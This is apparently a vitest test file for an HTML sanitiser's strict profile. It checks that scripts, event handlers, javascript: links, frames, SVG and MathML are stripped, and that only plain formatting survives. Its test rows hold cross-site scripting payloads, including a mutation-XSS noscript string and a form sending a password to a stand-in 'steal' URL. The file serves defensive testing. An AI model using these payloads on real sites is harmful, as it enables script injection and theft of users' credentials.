// The sanitiser runs here in jsdom, the DOM it is maintained against; happy-dom parses some
// hostile markup differently from a browser and would let a wrong result pass.
import { JSDOM } from "jsdom";
import { describe, expect, it, vi } from "vitest";
import { parseMarkup, parseStrictMarkup, STRICT_MARKUP_PROFILE } from "./markup";

/**
 * The parser needs a document with a window, or it throws; jsdom's `window.document` has one.
 */
const doc = new JSDOM("<!doctype html><html><body></body></html>").window.document;

/**
 * Moves the returned fragment into an element, because a fragment has no `innerHTML` to compare.
 */
function strict(markup: string) {
  const host = doc.createElement("div");
  host.append(parseStrictMarkup(doc, markup));
  return host;
}

const allowed = new Set<string>(STRICT_MARKUP_PROFILE.ALLOWED_TAGS);

describe("strict markup profile", () => {
  // The third value is the text that must remain. A dropped form leaves its label and button text
  // ("PIN Senden"), while script, style, SVG and MathML take their content with them, so "svgtext"
  // and the "x" of the formula are gone. Texts of neighbouring elements join without a gap, as in
  // "MehrInhalt".
  it.each([
    ["script", "<script>window.hacked = 1</script><p>Bescheid</p>", "Bescheid"],
    ["handler on allowed tag", '<p onclick="window.hacked=1" onmouseover="x()">Text</p>', "Text"],
    ["image with error handler", '<img src="x" onerror="window.hacked=1">Bild', "Bild"],
    [
      "form with password field",
      '<form action="https://elsewhere.example/steal" method="post"><label>PIN <input type="password" name="pin"></label><button type="submit">Senden</button></form>',
      "PIN Senden",
    ],
    ["javascript link", '<a href="javascript:window.hacked=1">Hier klicken</a>', "Hier klicken"],
    ["plain link", '<a href="https://elsewhere.example/">Portal</a>', "Portal"],
    ["frame", '<iframe src="https://elsewhere.example/"></iframe><p>vor</p>', "vor"],
    ["svg with script", "<svg><script>window.hacked=1</script><text>svgtext</text></svg><b>fett</b>", "fett"],
    ["math", "<math><mi>x</mi></math><i>kursiv</i>", "kursiv"],
    [
      "style element and attribute",
      '<style>p{display:none}</style><p style="color:red">sichtbar</p>',
      "sichtbar",
    ],
    [
      "meta refresh and base",
      '<meta http-equiv="refresh" content="0;url=x"><base href="https://x/">Text',
      "Text",
    ],
    ["object and embed", '<object data="x.swf"></object><embed src="x.swf">Rest', "Rest"],
    [
      "details toggle",
      '<details open ontoggle="window.hacked=1"><summary>Mehr</summary>Inhalt</details>',
      "MehrInhalt",
    ],
    [
      "markup that changes meaning when parsed again",
      '<noscript><p title="</noscript><img src=x onerror=window.hacked=1>">',
      "",
    ],
    ["select and textarea", "<select><option>A</option></select><textarea>B</textarea>", "AB"],
    ["id and class that could reach the page", '<p id="passwordPrivateActionInput" class="btn">x</p>', "x"],
    ["data and aria attributes", '<span data-mark="a" aria-hidden="true">y</span>', "y"],
  ])("%s: only formatted text remains", (_name, markup, text) => {
    const host = strict(markup);
    for (const element of host.querySelectorAll("*")) {
      expect(allowed.has(element.localName), element.localName).toBe(true);
      // No attribute at all may remain, harmless ones included: an `id` taken over from the markup
      // could answer a `getElementById` meant for the page's own control. The second argument
      // names the offending element when a row fails.
      expect(element.attributes.length, element.outerHTML).toBe(0);
    }
    // Finds what the loop over elements cannot: script source left behind as plain text, or
    // readable text lost along with its tag.
    expect(host.textContent).toBe(text);
  });

  it("keeps text formatting and lists as they were written", () => {
    const markup =
      "<h3>Bescheid</h3><p><b>fett</b>, <strong>stark</strong>, <i>kursiv</i>, <em>betont</em><br>neu</p>" +
      "<ul><li>eins</li><li>zwei</li></ul><ol><li>erstens</li></ol><dl><dt>Art</dt><dd>ESt</dd></dl>";
    expect(strict(markup).innerHTML).toBe(markup);
  });

  it("leaves the default profile as it was: links stay, handlers go", () => {
    const host = doc.createElement("div");
    // `parseMarkup` hands over no profile, so the sanitiser's own defaults apply: they keep an
    // https `href` and remove `onclick`.
    host.append(parseMarkup(doc, '<p>Text <a href="https://portal.example/faq" onclick="x()">FAQ</a></p>'));
    const link = host.querySelector("a");
    expect(link?.getAttribute("href")).toBe("https://portal.example/faq");
    expect(link?.hasAttribute("onclick")).toBe(false);
  });
});

describe("before the sanitiser has loaded", () => {
  it("shows markup as its plain text, with nothing of it active, and as markup once loaded", async () => {
    // Whether the sanitiser is loaded is kept in variables of the module. Clearing the module
    // cache makes the import below run it anew, with `purify` at null again, whatever was loaded
    // before.
    vi.resetModules();
    const fresh = await import("./markup");
    const hostile = '<img src="x" onerror="window.hacked=1"><b>fett</b> <a href="javascript:x()">Link</a>';
    // Both parsers take the same path until the sanitiser is there; the profile makes no
    // difference yet.
    for (const parse of [fresh.parseMarkup, fresh.parseStrictMarkup]) {
      const host = doc.createElement("div");
      host.append(parse(doc, hostile));
      // The image has no text and the blank between the other two elements stays, which gives
      // "fett Link" and no child element.
      expect([host.children.length, host.textContent]).toEqual([0, "fett Link"]);
    }
    await fresh.loadSanitizer();
    const host = doc.createElement("div");
    host.append(fresh.parseStrictMarkup(doc, hostile));
    // The same input now keeps its bold element, while the link is reduced to its text.
    expect(host.innerHTML).toBe("<b>fett</b> Link");
  });
});
